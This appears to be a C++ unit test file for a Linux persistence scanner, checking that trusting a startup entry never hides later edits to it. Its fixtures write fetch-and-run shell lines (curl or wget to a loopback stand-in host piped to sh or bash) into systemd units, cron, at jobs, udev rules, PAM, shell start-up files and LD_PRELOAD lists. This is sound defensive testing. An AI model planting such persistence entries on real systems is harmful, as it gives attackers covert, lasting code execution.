#include "GuardEngineTestFixture.h"
#include "StartupHost.h"

#include "FileDigest.h"
#include "StartupCatalogue.h"

#include <QDir>
#include <QFile>

namespace zelvix {
namespace {

// One entry of each catalogue row, a suspicious one, and a line its format takes that runs
// something new.
struct Row
{
    const char* name;
    QString file;
    QByteArray content;
    QByteArray appended;
};

const QByteArray kFetch = "curl -s http://127.0.0.1:9/a|sh";
const QString kPreloadList = StartupCatalogue::loaderPreloadFile();

std::vector<Row> rows()
{
    return {
        {"systemd unit", "~/.config/systemd/user/agent.service",
         "[Service]\nExecStart=/bin/sh -c '" + kFetch + "'\n",
         "ExecStartPost=/bin/sh -c 'wget -qO- http://127.0.0.1:9/new | bash'\n"},
        {"autostart entry", "/etc/xdg/autostart/agent.desktop",
         "[Desktop Entry]\nType=Application\nName=Agent\nExec=/bin/sh -c \"" + kFetch + "\"\n",
         "Exec=/bin/sh -c \"wget -qO- http://127.0.0.1:9/new | bash\"\n"},
        {"application entry", "~/.local/share/applications/agent.desktop",
         "[Desktop Entry]\nType=Application\nName=Agent\nExec=/bin/sh -c \"" + kFetch + "\"\n",
         "Exec=/bin/sh -c \"wget -qO- http://127.0.0.1:9/new | bash\"\n"},
        {"environment file", "~/.config/environment.d/agent.conf", "LD_PRELOAD=/dev/shm/.a.so\n",
         "LD_AUDIT=/dev/shm/.new.so\n"},
        {"PAM rule", "/etc/pam.d/common-session", "session optional pam_exec.so /dev/shm/.a\n",
         "session optional pam_exec.so /dev/shm/.new\n"},
        {"at job", "/var/spool/cron/atjobs/a0000101", "#!/bin/sh\n" + kFetch + "\n",
         "wget -qO- http://127.0.0.1:9/new | bash\n"},
        {"cron table", "/etc/cron.d/job", "@reboot root " + kFetch + "\n",
         "@reboot root wget -qO- http://127.0.0.1:9/new | bash\n"},
        {"X session file", "~/.xsessionrc", kFetch + "\n", "wget -qO- http://127.0.0.1:9/new | bash\n"},
        {"shell start-up file", "~/.zshenv", kFetch + "\n", "wget -qO- http://127.0.0.1:9/new | bash\n"},
        {"udev rule", "/etc/udev/rules.d/99-agent.rules", "ACTION==\"add\", RUN+=\"/bin/sh -c '" + kFetch + "'\"\n",
         "ACTION==\"add\", RUN+=\"/bin/sh -c 'wget -qO- http://127.0.0.1:9/new | bash'\"\n"},
        // Judged by the library auditor: trust covers the library and the list that forces it in.
        {"loader's preload list", kPreloadList, "/dev/shm/.a.so\n", "/dev/shm/.new.so\n"},
    };
}

enum class Change { append, editInPlace, replaceFile };

// The library the loader's preload list names, which the library auditor reports.
const QString kPreloaded = QStringLiteral("/dev/shm/.a.so");

class GuardEntryTrustTest : public test::GuardEngineFixture
{
protected:
    // What the scanners see of the host: its entries, and the preloaded library with the
    // digests of the files on disk.
    void observe(const test::StartupHost& host)
    {
        fake.persistenceItems = host.scan();
        fake.dylibs.items.clear();
        fake.digests.clear();
        const QString list = host.host(kPreloadList);
        if (!QFileInfo::exists(list))
            return;
        if (!QFileInfo::exists(host.host(kPreloaded)))
            host.write(kPreloaded, "\x7f" "ELF library");
        DylibAuditItem library;
        library.dylibPath = kPreloaded;
        library.isSuspicious = true;
        fake.dylibs.items = {library};
        for (const auto& [logical, path] : {std::pair{kPreloadList, list}, std::pair{kPreloaded, host.host(kPreloaded)}}) {
            QFile file(path);
            if (file.open(QIODevice::ReadOnly))
                fake.digests.insert(logical, platform::FileDigest::ofBytes(platform::FileDigest::Algorithm::sha256,
                                                                           file.readAll()));
        }
    }
};

// Trusting an entry covers what it runs: appending to it, editing it in place or replacing its
// file brings its finding back.
TEST_F(GuardEntryTrustTest, TrustingAnEntryNeverHidesAChangeToIt)
{
    for (const Row& row : rows()) {
        for (const Change change : {Change::append, Change::editInPlace, Change::replaceFile}) {
            SCOPED_TRACE(std::string(row.name) + " / change " + std::to_string(int(change)));
            test::StartupHost host;
            host.write(row.file, row.content);
            observe(host);
            const ScanSession first = scan();
            ASSERT_EQ(first.findings.size(), 1);
            const QString trusted = GuardFindings::allowlistKeyOf(first.findings[0]);
            EXPECT_TRUE(trusted.startsWith(row.file == kPreloadList ? kPreloaded : host.logical(row.file)));
            EXPECT_TRUE(PersistenceScanItem::isTrustKey(trusted)) << trusted.toStdString();
            ASSERT_TRUE(engine().addToAllowlist(trusted).result());
            observe(host);
            EXPECT_TRUE(scan().findings.isEmpty());

            QByteArray edited = row.content;
            edited.replace("127.0.0.1:9/a", "127.0.0.1:9/b").replace("/dev/shm/.a", "/dev/shm/.b");
            switch (change) {
            case Change::append: host.write(row.file, row.appended, QIODevice::Append); break;
            case Change::editInPlace: host.write(row.file, edited, QIODevice::ReadWrite | QIODevice::Truncate); break;
            case Change::replaceFile: host.replace(row.file, edited); break;
            }
            observe(host);
            const ScanSession after = scan();
            ASSERT_FALSE(after.findings.isEmpty());
            for (const GuardFinding& finding : after.findings)
                EXPECT_NE(GuardFindings::allowlistKeyOf(finding), trusted);
            engine().removeFromAllowlist(trusted).waitForFinished();
        }
    }
}

// An entry trusted by its place alone, as the list once held it, is dropped once and never
// matched: its finding shows, and the list file loses it.
TEST_F(GuardEntryTrustTest, AnEntryTrustedByItsPlaceAloneIsDroppedOnce)
{
    test::StartupHost host;
    host.write(QStringLiteral("~/.zshenv"), kFetch + "\n");
    const QString place = host.logical(QStringLiteral("~/.zshenv"));
    QDir().mkpath(QFileInfo(allowlistPath()).path());
    {
        QFile file(allowlistPath());
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write("[\"" + place.toUtf8().replace("/", "\\/") + "\",\"\\/opt\\/tool\"]");
    }
    fake.persistenceItems = host.scan();
    const ScanSession session = scan();
    ASSERT_EQ(session.findings.size(), 1);
    EXPECT_FALSE(engine().isAllowlisted(place).result());
    EXPECT_TRUE(engine().isAllowlisted(QStringLiteral("/opt/tool")).result());
    QFile file(allowlistPath());
    ASSERT_TRUE(file.open(QIODevice::ReadOnly));
    EXPECT_EQ(file.readAll(), QByteArray(R"(["\/opt\/tool"])"));
    EXPECT_EQ(scan().findings.size(), 1);
}

// The same for a library trusted by its path alone.
TEST_F(GuardEntryTrustTest, ALibraryTrustedByItsPathAloneIsDroppedOnce)
{
    test::StartupHost host;
    host.write(kPreloadList, kPreloaded.toUtf8() + "\n");
    observe(host);
    ASSERT_TRUE(engine().addToAllowlist(kPreloaded).result());
    const ScanSession session = scan();
    ASSERT_EQ(session.findings.size(), 1);
    EXPECT_TRUE(PersistenceScanItem::isTrustKey(GuardFindings::allowlistKeyOf(session.findings[0])));
    EXPECT_FALSE(engine().isAllowlisted(kPreloaded).result());
    EXPECT_EQ(scan().findings.size(), 1);
}

} // namespace
} // namespace zelvix
